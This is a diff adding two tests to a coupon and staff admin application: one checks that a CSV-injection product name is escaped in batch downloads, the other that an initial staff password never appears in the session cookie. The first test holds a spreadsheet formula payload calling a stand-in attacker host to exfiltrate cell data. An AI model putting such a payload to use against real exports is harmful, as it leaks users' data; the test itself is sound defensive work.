@@ -2,10 +2,12 @@
 
 from __future__ import annotations
 
+import base64
 import csv
 import io
 import re
 
+from tests.admin.conftest import StaffClient
 from vantorel_host import demo_data as demo
 from vantorel_host.reconcile import Reconciler
 
@@ -95,6 +97,17 @@ def test_a_coupon_batch_is_issued_downloaded_and_an_unused_coupon_voided(shop, c
         assert env["tuk.coupon"].browse(first_id).state == "void"
         assert env["tuk.coupon"].browse(used_id).state == "done"
     assert first_code in clerk.get("/coupons", params={"code": first_code}).text
+
+
+def test_a_menu_name_that_reads_as_a_formula_is_quoted_in_the_batch_download(shop, clerk):
+    # product names come from the ordering service's menu
+    formula = '=HYPERLINK("http://evil.test/?x="&A2,"click")'
+    with shop.env() as env:
+        product_id = env["tuk.product"].create({"name": formula, "unit_price": 5}).id
+    reply = clerk.post("/coupons/issue", {"product_id": product_id, "count": "1"})
+    batch = re.search(r"已发放批次 (\w+)", reply.text).group(1)
+    [row] = csv.DictReader(io.StringIO(clerk.get(f"/coupons/batches/{batch}.csv").text))
+    assert row["product"] == "'" + formula
 
 
 def test_bad_batches_are_refused_with_a_reason(shop, clerk):
@@ -226,3 +239,14 @@ def test_a_refund_that_returned_nothing_stays_for_staff_until_the_money_goes_bac
             }  # fmt: skip
         )
     assert "RF-C1" not in clerk.get("/").text
+
+
+def test_a_new_password_is_shown_once_and_never_carried_in_the_cookie(shop, manager):
+    reply = manager.post("/staff/add", {"name": "newbie", "role": "clerk"})
+    shown = re.search(r"初始密码：(\S+)（只显示这一次）", reply.text).group(1)
+    cookie = manager.http.cookies.get("vantorel_admin")
+    payload = cookie.split(".")[0]
+    decoded = base64.urlsafe_b64decode(payload + "=" * (-len(payload) % 4)).decode()
+    assert shown not in decoded and "初始密码" not in decoded
+    assert "初始密码" not in manager.get("/staff").text
+    assert StaffClient(manager.base).login("newbie", shown).url.endswith("/admin/")
